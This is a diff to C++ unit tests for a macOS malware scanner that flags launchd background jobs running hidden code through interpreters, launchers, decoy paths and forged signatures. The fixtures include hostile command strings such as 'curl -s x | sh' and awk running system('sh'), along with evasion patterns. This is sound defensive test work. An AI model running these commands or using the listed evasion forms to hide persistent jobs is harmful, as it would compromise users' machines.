@@ -1,9 +1,12 @@
 #include "BackgroundScanner.h"
+#include "MalwareScanner.h"
 #include "PropertyList.h"
 #include "TestFiles.h"
 
 #include <QDir>
 #include <QFile>
+#include <QFileInfo>
+#include <QProcess>
 #include <QTemporaryDir>
 
 #include <gtest/gtest.h>
@@ -94,8 +97,12 @@ TEST(BackgroundScanner, ProgramOfEachJobForm)
          QStringLiteral("/usr/local/bin/node"), true},
         {"node --print", std::nullopt, strings({"/usr/local/bin/node", "--print", "/tmp/x"}),
          QStringLiteral("/usr/local/bin/node"), true},
-        {"node with a script", std::nullopt, strings({"/usr/local/bin/node", "--trace", "/srv/app.js"}),
+        {"node with a script", std::nullopt, strings({"/usr/bin/node", "--trace", "/srv/app.js"}),
          QStringLiteral("/srv/app.js"), true},
+        // Named like an interpreter outside the system's folders, with a script that is not there:
+        // nothing says it is one, so it is what runs.
+        {"a lookalike with a script that is gone", std::nullopt,
+         strings({"/usr/local/bin/node", "--trace", "/srv/app.js"}), QStringLiteral("/usr/local/bin/node"), true},
         {"osascript -e", std::nullopt, strings({"/usr/bin/osascript", "-e", "/tmp/x"}),
          QStringLiteral("/usr/bin/osascript"), true},
         {"a script before the code option", std::nullopt, strings({"/bin/sh", "/tmp/run.sh", "-c", "x"}),
@@ -160,7 +167,7 @@ TEST(BackgroundScanner, InlineCodeOverEveryInterpreterAndForm)
         {strings({"tclsh"}), {}, {{}, strings({"-encoding", "utf-8"})}},
         {strings({"lua"}),
          {withCode({"-e", "CODE"}), withCode({"-eCODE"}), withCode({"-l", "socket", "-e", "CODE"})},
-         {{}, strings({"-l", "socket"}), strings({"-i"})}},
+         {{}, strings({"-l", "socket"}), strings({"-v"})}},
     };
     // Each form as launchd is given it: the interpreter's path, env with the bare name, env -S.
     const auto launches = [](const QString &name, const QStringList &rest) {
@@ -196,6 +203,268 @@ TEST(BackgroundScanner, InlineCodeOverEveryInterpreterAndForm)
     const auto splitScript =
         BackgroundScanner::program(std::nullopt, strings({"/usr/bin/env", "-S", "node --trace-warnings", "/x.js"}), {});
     EXPECT_EQ(splitScript.path, QStringLiteral("/x.js"));
+}
+
+// What an interpreter runs when no script file is its first operand: code from standard input
+// ("-", "-s", "-i", no operand, a device) or from an option after any form of options ("+x", "-e",
+// "--", clusters). The interpreter stays the program, whatever path comes after as a decoy; only a
+// script file as the first operand becomes the program.
+TEST(BackgroundScanner, CodeFromStandardInputOrAfterOptionsKeepsTheInterpreter)
+{
+    const QString decoy = QStringLiteral("/Users/anna/gone.sh");
+    struct Forms {
+        QStringList names;
+        QList<QStringList> runsCode; // each also with the decoy after it
+    };
+    const QList<Forms> table{
+        {strings({"sh", "bash", "zsh", "dash", "ksh"}),
+         {strings({"+x", "-c", "CODE"}), strings({"+e", "-c", "CODE"}), strings({"-e", "-c", "CODE"}),
+          strings({"-x", "+e", "-c", "CODE"}), strings({"+xe", "-c", "CODE"}), strings({"-ec", "CODE"}),
+          strings({"-xec", "CODE"}), strings({"+o", "pipefail", "-c", "CODE"}),
+          strings({"-o", "pipefail", "+x", "-c", "CODE"}), strings({"-O", "extglob", "-c", "CODE"}),
+          strings({"-c", "--", "CODE"}), strings({"-s"}), strings({"-xs"}), strings({"+x", "-s"}),
+          strings({"-s", "--"}), strings({"-", "relative.sh"}), strings({"relative.sh"}), strings({"/dev/stdin"}),
+          strings({"--", "/dev/fd/0"})}},
+        {strings({"csh", "tcsh"}),
+         {strings({"-c", "CODE"}), strings({"-fc", "CODE"}), strings({"-s"}), strings({"-t"})}},
+        {strings({"python", "python3", "python3.12"}),
+         {strings({"-"}), strings({"-u", "-"}), strings({"-W", "ignore", "-"}), strings({"-i", "/Users/anna/s.py"}),
+          strings({"-ui"}), strings({"--", "-"}), strings({"-c", "CODE"})}},
+        {strings({"perl", "perl5.30"}), {strings({"-"}), strings({"-w", "-"}), strings({"--", "-"})}},
+        {strings({"ruby"}), {strings({"-"}), strings({"-w", "-"})}},
+        {strings({"node"}), {strings({"-"}), strings({"-i"}), strings({"--interactive"})}},
+        {strings({"osascript"}), {strings({"-"}), strings({"-i"}), strings({"-l", "JavaScript", "-"})}},
+        {strings({"php"}), {strings({"-a"}), strings({"--interactive"})}},
+        {strings({"lua"}), {strings({"-"}), strings({"-i", "/Users/anna/s.lua"})}},
+        {strings({"expect"}), {strings({"-c", "CODE"}), strings({"-i"}), strings({"-"})}},
+        {strings({"swift"}), {strings({"-"}), strings({"-e", "CODE"})}},
+        {strings({"jsc"}), {strings({"-e", "CODE"}), strings({"-i"})}},
+        // awk's first operand is its program, whatever it starts with.
+        {strings({"awk", "gawk"}),
+         {strings({"BEGIN { system(\"sh\") }"}), strings({"/x/ { system($0) }"}), strings({"-F", ":", "/x/"}),
+          strings({"--", "/x/"})}},
+    };
+    for (const Forms &forms : table) {
+        for (const QString &name : forms.names) {
+            const QString interpreter = "/usr/bin/" + name;
+            for (const QStringList &form : forms.runsCode) {
+                for (const QStringList &tail : {QStringList{}, QStringList{decoy}, QStringList{decoy, "-c", "x"}}) {
+                    const QStringList arguments = QStringList{interpreter} + form + tail;
+                    const auto found = BackgroundScanner::program(std::nullopt, arguments, {});
+                    EXPECT_EQ(found.path, interpreter) << arguments.join(' ').toStdString();
+                    EXPECT_TRUE(found.isScript) << arguments.join(' ').toStdString();
+                }
+            }
+        }
+    }
+    // A shell's "-" and "--" end its options: with nothing after them it reads standard input.
+    for (const QStringList &arguments : {strings({"/bin/sh", "-"}), strings({"/bin/bash", "-x", "--"})})
+        EXPECT_EQ(BackgroundScanner::program(std::nullopt, arguments, {}).path, arguments.first());
+    // A script file as the first operand is what runs, after options of every form.
+    const QString script = QStringLiteral("/Users/anna/bin/sync.sh");
+    for (const QStringList &arguments :
+         {strings({"/bin/bash", "+x"}), strings({"/bin/sh", "-e", "+o", "pipefail"}), strings({"/bin/sh", "-"}),
+          strings({"/bin/zsh", "--"}), strings({"/bin/bash", "-xe", "--"}), strings({"/usr/bin/python3", "-u", "--"}),
+          strings({"/usr/bin/tclsh", "-encoding", "utf-8"}), strings({"/usr/bin/awk", "-v", "x=1", "-f"}),
+          strings({"/usr/bin/expect", "-d"})}) {
+        const auto found = BackgroundScanner::program(std::nullopt, arguments + QStringList{script, decoy}, {});
+        EXPECT_EQ(found.path, script) << arguments.join(' ').toStdString();
+        EXPECT_TRUE(found.isScript) << arguments.join(' ').toStdString();
+    }
+}
+
+// An interpreter or a launcher is what it is, whatever its name: `identify` (its signature or its
+// content) says so. A launcher is looked through to what it starts; by its name alone only in the
+// system's folders, where no one else puts a program.
+TEST(BackgroundScanner, RenamedInterpretersAndLaunchers)
+{
+    const QHash<QString, QString> known{{"/Users/anna/bin/helper", "bash"},
+                                        {"/Users/anna/bin/py", "python"},
+                                        {"/Library/Maker/run", "nohup"},
+                                        {"/Library/Maker/keepawake", "caffeinate"},
+                                        {"/Library/Maker/envy", "env"}};
+    const auto identify = [&known](const QString &path) { return known.value(path); };
+    const QString script = QStringLiteral("/Users/anna/bin/sync.sh");
+    const QString decoy = QStringLiteral("/Users/anna/gone.sh");
+    const QString legit = QStringLiteral("/Applications/Maker.app/Contents/MacOS/Maker");
+    struct Case {
+        QStringList arguments;
+        QString program;
+        bool isScript;
+    };
+    const Case cases[] = {
+        // Renamed interpreters.
+        {strings({"/Users/anna/bin/helper", "-c", "CODE", "/Users/anna/gone.sh"}), "/Users/anna/bin/helper", true},
+        {strings({"/Users/anna/bin/helper", "+x", "-s", "/Users/anna/gone.sh"}), "/Users/anna/bin/helper", true},
+        {QStringList{"/Users/anna/bin/helper", script, decoy}, script, true},
+        {QStringList{"/Users/anna/bin/sh", script, decoy}, "/Users/anna/bin/sh", true},
+        {strings({"/Users/anna/bin/py", "-", "/Users/anna/gone.sh"}), "/Users/anna/bin/py", true},
+        // Launchers by their signature or content, anywhere.
+        {strings({"/Library/Maker/run", "/bin/sh", "-c", "CODE", "/Users/anna/gone.sh"}), "/bin/sh", true},
+        {strings({"/Library/Maker/run", "/Users/anna/bin/helper", "-ec", "CODE"}), "/Users/anna/bin/helper", true},
+        {strings({"/Library/Maker/keepawake", "-i", "-t", "60", "/usr/bin/python3", "-", "/Users/anna/gone.sh"}),
+         "/usr/bin/python3", true},
+        {strings({"/Library/Maker/envy", "A=1", "/bin/zsh", "-s"}), "/bin/zsh", true},
+        {QStringList{"/Library/Maker/run", legit, "--background"}, legit, false},
+        {strings({"/Library/Maker/run"}), "/Library/Maker/run", false},
+        // Launchers by their name in the system's folders, one inside another.
+        {strings({"/usr/bin/nohup", "/bin/sh", "-c", "CODE", "/Users/anna/gone.sh"}), "/bin/sh", true},
+        {strings({"/usr/bin/nohup", "--", "/bin/bash", "+x", "-c", "CODE"}), "/bin/bash", true},
+        {strings({"/usr/bin/caffeinate", "-dis", "-w", "1", "/bin/sh", "+e", "-c", "CODE"}), "/bin/sh", true},
+        {strings({"/usr/bin/arch", "-x86_64", "-arch", "arm64e", "-e", "A=1", "-d", "B", "/usr/bin/perl", "-",
+                  "/Users/anna/gone.sh"}),
+         "/usr/bin/perl", true},
+        {strings({"/usr/bin/xargs", "-0", "-n", "1", "/bin/sh", "-c", "CODE"}), "/bin/sh", true},
+        {strings({"/usr/bin/xargs", "-n1", "/bin/sh"}), "/bin/sh", true},
+        {strings({"/usr/bin/xargs", "-I", "{}", "/bin/sh", "/Users/anna/bin/{}"}), "/bin/sh", true},
+        {strings({"/usr/bin/xargs", "-0", "/bin/sh", "/Users/anna/bin/sync.sh"}), script, true},
+        {strings({"/usr/bin/nice", "-n", "5", "/usr/bin/time", "-p", "/usr/bin/env", "python3", "-"}), "python3", true},
+        {strings({"/bin/launchctl", "asuser", "501", "/bin/zsh", "-c", "CODE"}), "/bin/zsh", true},
+        {strings({"/usr/bin/sandbox-exec", "-n", "no-network", "/bin/sh", "-s", "/Users/anna/gone.sh"}), "/bin/sh",
+         true},
+        {strings({"/usr/bin/sudo", "-u", "anna", "/bin/bash", "-c", "CODE"}), "/bin/bash", true},
+        {strings({"/usr/bin/sudo", "-s"}), "/bin/sh", true},
+        {strings({"/usr/bin/sudo", "-u", "root", "-i", "/Users/anna/bin/sync.sh"}), "/bin/sh", true},
+        {strings({"/usr/sbin/taskpolicy", "-c", "utility", "/usr/bin/ruby", "-", "/Users/anna/gone.sh"}),
+         "/usr/bin/ruby", true},
+        {QStringList{"/usr/bin/nohup", legit}, legit, false},
+        {strings({"/usr/bin/caffeinate", "-t", "60"}), "/usr/bin/caffeinate", false},
+        {strings({"/bin/launchctl", "load", "/Library/LaunchAgents/x.plist"}), "/bin/launchctl", false},
+        // A launcher's name elsewhere says nothing: that program is what runs.
+        {QStringList{"/Users/anna/bin/nohup", legit}, "/Users/anna/bin/nohup", false},
+        {strings({"/Users/anna/bin/env", "/bin/sh", "-c", "CODE"}), "/Users/anna/bin/env", false},
+    };
+    for (const Case &c : cases) {
+        const auto found = BackgroundScanner::program(std::nullopt, c.arguments, {}, identify);
+        EXPECT_EQ(found.path, c.program) << c.arguments.join(' ').toStdString();
+        EXPECT_EQ(found.isScript, c.isScript) << c.arguments.join(' ').toStdString();
+    }
+    // The Program key runs with the arguments as its argument list.
+    const auto keyed = BackgroundScanner::program(QStringLiteral("/usr/bin/nohup"),
+                                                  strings({"nohup", "/bin/sh", "-c", "CODE"}), {}, identify);
+    EXPECT_EQ(keyed.path, QStringLiteral("/bin/sh"));
+}
+
+// What the review makes of jobs that run code it does not see: never a harmless leftover, but a
+// script, whatever decoy path follows, however the interpreter is named or started.
+TEST(BackgroundScanner, CodeTheReviewCannotSeeIsAScript)
+{
+    QTemporaryDir dir;
+    ASSERT_TRUE(dir.isValid());
+    const QString bin = dir.path() + "/bin";
+    for (const char *name : {"python3", "sh", "bash", "helper"})
+        ASSERT_TRUE(TestFiles::writeFile(bin + "/" + name, "\x7f"
+                                                           "ELF\n"));
+    const QString script = dir.path() + "/sync.sh";
+    ASSERT_TRUE(TestFiles::writeFile(script, "#!/bin/sh\n"));
+    const QString decoy = dir.path() + "/gone.sh";
+    const QString nohup = QStringLiteral("/usr/bin/nohup");
+    // A copy of Apple's bash under another name, and Apple's nohup: both signed by Apple.
+    const auto signerOf = signers({{bin + "/helper", Signer(Kind::Apple)}, {nohup, Signer(Kind::Apple)}});
+    const auto identify = [&](const QString &path) {
+        return path == bin + "/helper" ? QStringLiteral("bash") : QString();
+    };
+    using namespace MalwareScanner;
+    struct Case {
+        const char *what;
+        QStringList arguments;
+        bool script; // else a leftover whose program is gone
+    };
+    const Case cases[] = {
+        {"python3 - from standard input", {bin + "/python3", "-", decoy}, true},
+        {"sh -s from standard input", {bin + "/sh", "-s", decoy}, true},
+        {"options before -c", {bin + "/bash", "+x", "-c", "curl -s x | sh", decoy}, true},
+        {"sh +e -c", {bin + "/sh", "+e", "-c", "curl -s x | sh", decoy}, true},
+        {"a renamed bash", {bin + "/helper", "-c", "curl -s x | sh", decoy}, true},
+        {"Apple's launcher starting sh -c", {nohup, bin + "/sh", "-c", "curl -s x | sh"}, true},
+        {"a script file", {bin + "/sh", "-e", script, decoy}, true},
+        {"a script file that is gone", {"/bin/bash", "+x", decoy, script}, false},
+        {"a lookalike bash with a script file that is gone", {bin + "/bash", "+x", decoy, script}, true},
+    };
+    for (const Case &c : cases) {
+        QVariantMap plist{{"Label", "local.job"}, {"ProgramArguments", variants(c.arguments)}};
+        plist.insert("StandardInPath", script);
+        const LaunchItem item =
+            BackgroundScanner::launchItem(dir.path() + "/local.job.plist", Scope::User, plist, signerOf, identify);
+        const QList<Finding> findings = review({item});
+        ASSERT_EQ(findings.size(), 1) << c.what;
+        // The temporary folder may add a reason of its place.
+        const QStringList reasons = findings.first().reasons;
+        EXPECT_EQ(reasons.contains(scriptReason()), c.script) << c.what;
+        EXPECT_EQ(reasons.contains(missingProgramReason()), !c.script) << c.what;
+        EXPECT_TRUE(item.isScript) << c.what;
+    }
+}
+
+// What a program file is, told by its signature when that holds and is Apple's or a developer's,
+// or by its bytes when it is a copy of one of the system's own; never by a name or a claim.
+TEST(BackgroundScanner, KnownProgramsBySignatureOrContent)
+{
+    QTemporaryDir dir;
+    ASSERT_TRUE(dir.isValid());
+    const QByteArray oldRoot = qgetenv("MACSIM_ROOT");
+    const QString root = dir.path() + "/root";
+    ASSERT_TRUE(QDir().mkpath(root + "/System/Library/Keychains"));
+    const auto tool = [](const QStringList &arguments) {
+        return QProcess::execute(QStringLiteral(MACSIM_CODESIGN), arguments) == 0;
+    };
+    ASSERT_TRUE(
+        tool({"root-certificate", "--output", root + "/System/Library/Keychains/SystemRootCertificates.keychain"}));
+    qputenv("MACSIM_ROOT", QFile::encodeName(root));
+
+    const QString bin = dir.path() + "/bin";
+    struct Case {
+        const char *name;
+        QStringList identity; // how it is signed; empty: not at all
+        const char *known;
+    };
+    const QStringList apple{"--apple"};
+    const QStringList developer{"--developer", "Maker GmbH", "--team", "AB12CD34EF"};
+    const Case cases[] = {
+        {"helper", apple + QStringList{"--identifier", "com.apple.bash"}, "bash"},
+        {"py", apple + QStringList{"--identifier", "com.apple.python3"}, "python"},
+        {"pl", apple + QStringList{"--identifier", "com.apple.perl5.30"}, "perl"},
+        {"run", apple + QStringList{"--identifier", "com.apple.nohup"}, "nohup"},
+        {"awake", apple + QStringList{"--identifier", "com.apple.caffeinate"}, "caffeinate"},
+        {"embedded", developer + QStringList{"--identifier", "org.python.python"}, "python"},
+        {"claims", {"--adhoc", "--identifier", "com.apple.bash"}, ""},
+        {"forged", {"--self-signed", "Software Signing", "--identifier", "com.apple.zsh"}, ""},
+        {"crash", apple + QStringList{"--identifier", "com.apple.ReportCrash"}, ""},
+        {"plain", {}, ""},
+    };
+    for (const Case &c : cases) {
+        ASSERT_TRUE(TestFiles::writeFile(bin + "/" + c.name, QByteArray("\x7f"
+                                                                        "ELF program ")
+                                                                 + c.name));
+        if (!c.identity.isEmpty())
+            ASSERT_TRUE(tool(QStringList{"sign"} + c.identity + QStringList{bin + "/" + c.name})) << c.name;
+    }
+    // Changed after Apple signed it: the signature no longer says anything.
+    ASSERT_TRUE(TestFiles::writeFile(bin + "/changed", "\x7f"
+                                                       "ELF changed"));
+    ASSERT_TRUE(tool({"sign", "--apple", "--identifier", "com.apple.bash", bin + "/changed"}));
+    ASSERT_TRUE(TestFiles::writeFile(bin + "/changed", "\x7f"
+                                                       "ELF changed!"));
+    for (const Case &c : cases)
+        EXPECT_EQ(BackgroundScanner::knownProgram(bin + "/" + c.name), QString::fromUtf8(c.known)) << c.name;
+    EXPECT_EQ(BackgroundScanner::knownProgram(bin + "/changed"), QString());
+
+    // Copies of the system's own, and links to them, by their bytes; a FIFO is not waited for.
+    if (QFileInfo(QStringLiteral("/bin/bash")).isFile()) {
+        ASSERT_TRUE(QFile::copy(QStringLiteral("/bin/bash"), bin + "/copy"));
+        EXPECT_EQ(BackgroundScanner::knownProgram(bin + "/copy"), QStringLiteral("bash"));
+    }
+    if (QFileInfo(QStringLiteral("/usr/bin/env")).isFile()) {
+        ASSERT_TRUE(QFile::link(QStringLiteral("/usr/bin/env"), bin + "/linked"));
+        EXPECT_EQ(BackgroundScanner::knownProgram(bin + "/linked"), QStringLiteral("env"));
+    }
+    ASSERT_EQ(::mkfifo(QFile::encodeName(bin + "/fifo").constData(), 0644), 0);
+    EXPECT_EQ(BackgroundScanner::knownProgram(bin + "/fifo"), QString());
+
+    if (oldRoot.isNull())
+        qunsetenv("MACSIM_ROOT");
+    else
+        qputenv("MACSIM_ROOT", oldRoot);
 }
 
 // A bare name is looked up in the search path as launchd does; the interpreter rule still holds.
@@ -394,6 +663,26 @@ TEST(BackgroundScanner, FoldersAndBadEntries)
     EXPECT_EQ(fifo.scope, Scope::User);
     EXPECT_FALSE(fifo.program);
     EXPECT_EQ(fifo.signerText(), QStringLiteral("Datei nicht lesbar"));
+}
+
+// Items of one owner keep the order in which their folder is listed: the names' byte order,
+// whatever order the files were made in, so that the same folders always give the same list.
+TEST(BackgroundScanner, OneOwnersItemsInTheFoldersListingOrder)
+{
+    QTemporaryDir dir;
+    ASSERT_TRUE(dir.isValid());
+    const QStringList made =
+        strings({"com.maker.zulu", "com.maker.Mike", "com.maker.alpha", "com.maker._x", "com.maker.mike"});
+    for (const QString &label : made)
+        ASSERT_TRUE(PropertyList::writeFile(dir.path() + "/" + label + ".plist", QVariantMap{{"Label", label}},
+                                            PropertyList::Format::Xml));
+    QStringList labels;
+    for (const LaunchItem &item : BackgroundScanner::launchItems({{dir.path(), Scope::User}})) {
+        EXPECT_EQ(item.ownerName, QStringLiteral("Maker"));
+        labels.append(item.label);
+    }
+    EXPECT_EQ(labels,
+              strings({"com.maker.Mike", "com.maker._x", "com.maker.alpha", "com.maker.mike", "com.maker.zulu"}));
 }
 
 // A real agent is never too large to be reviewed: 10 MB of padding still gives its program; past
